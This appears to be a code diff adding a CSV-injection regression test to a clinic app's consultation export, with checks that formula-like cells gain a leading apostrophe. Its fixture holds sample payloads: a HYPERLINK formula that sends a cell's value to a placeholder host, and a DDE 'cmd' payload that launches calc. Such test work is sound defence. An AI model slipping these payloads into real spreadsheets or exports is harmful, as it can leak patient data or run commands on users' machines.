@@ -26,6 +26,18 @@ const TEXT = {
 const RECORDED = { name: 'Ëndrit Çela', phone: '+38344123456' };
 const HEADER = '"Date & Time","Patient","Phone","Subjective","Objective","Assessment","Plan","Prescriptions"';
 
+const FORMULA_ROW = {
+  patient_name: '=HYPERLINK("http://x/?d="&B2,"Click")',
+  subjective: "+cmd|' /C calc'!A0",
+  objective: '\tTab',
+  assessment: '@SUM(1+1)',
+  plan: '-2+3',
+  prescriptions: JSON.stringify([{ drug: '=1+2', dose: '400mg' }]),
+};
+/** The export's line of FORMULA_ROW after its "Date & Time" cell: each cell led by an apostrophe, the phone as stored. */
+const FORMULA_LINE_END =
+  `,"'=HYPERLINK(""http://x/?d=""&B2,""Click"")","+38349000023","'+cmd|' /C calc'!A0","'\tTab","'@SUM(1+1)","'-2+3","'=1+2 400mg"`;
+
 /** 44 stored consultations, one every 17 hours from 1 January 2025 (UTC stamps, as SQLite writes them). */
 function storedConsultations() {
   return Array.from({ length: 44 }, (_, index) => {
@@ -51,6 +63,8 @@ function storedConsultations() {
         ]),
       });
     if (index === 21) Object.assign(row, { assessment: 'Migrenë', prescriptions: '{not a list' });
+    // Texts a spreadsheet would run as formulas.
+    if (index === 22) Object.assign(row, FORMULA_ROW);
     return row;
   });
 }
@@ -79,6 +93,9 @@ const localDay = (stamp) => {
 };
 
 const quoted = (value) => `"${(value ?? '').replaceAll('"', '""')}"`;
+/** A text a spreadsheet would take for a formula is led by an apostrophe; a phone of "+" and digits is not. */
+const textCell = (value) => (/^[=+\-@\t\r]/.test(value ?? '') ? `'${value}` : value);
+const phoneCell = (value) => (/^\+\d+$/.test(value ?? '') ? value : textCell(value));
 
 /** An item's non-empty drug, dose, frequency, duration and instructions; items joined by "; ". */
 function prescriptionsCell(stored) {
@@ -99,7 +116,8 @@ function expectedCsv(rows) {
   const lines = [...rows]
     .sort((a, b) => b.created_at.localeCompare(a.created_at))
     .map((row) =>
-      [localCell(row.created_at), row.patient_name, row.phone, row.subjective, row.objective, row.assessment, row.plan, prescriptionsCell(row.prescriptions)]
+      [localCell(row.created_at), textCell(row.patient_name), phoneCell(row.phone), textCell(row.subjective), textCell(row.objective),
+        textCell(row.assessment), textCell(row.plan), textCell(prescriptionsCell(row.prescriptions))]
         .map(quoted)
         .join(','),
     );
@@ -268,6 +286,8 @@ test('pages, searches, reprints and exports the recorded consultations', async (
       const all = await waitForFile(path.join(downloads, 'visits-all.csv'));
       assert.ok(all, 'visits-all.csv was not saved');
       assert.equal(all.toString('utf8'), expectedCsv(recorded));
+      const formulaRow = recorded.find((row) => row.patient_name === FORMULA_ROW.patient_name);
+      assert.ok(all.toString('utf8').split('\n').includes(`"${localCell(formulaRow.created_at)}"${FORMULA_LINE_END}`));
       assert.notEqual(all[0], 0xef, 'no byte-order mark');
       assert.notEqual(all.at(-1), 0x0a, 'no line feed after the last line');
       await waitInPage(driver, 'return !document.querySelector("[role=dialog]")', 'the dialog to close');
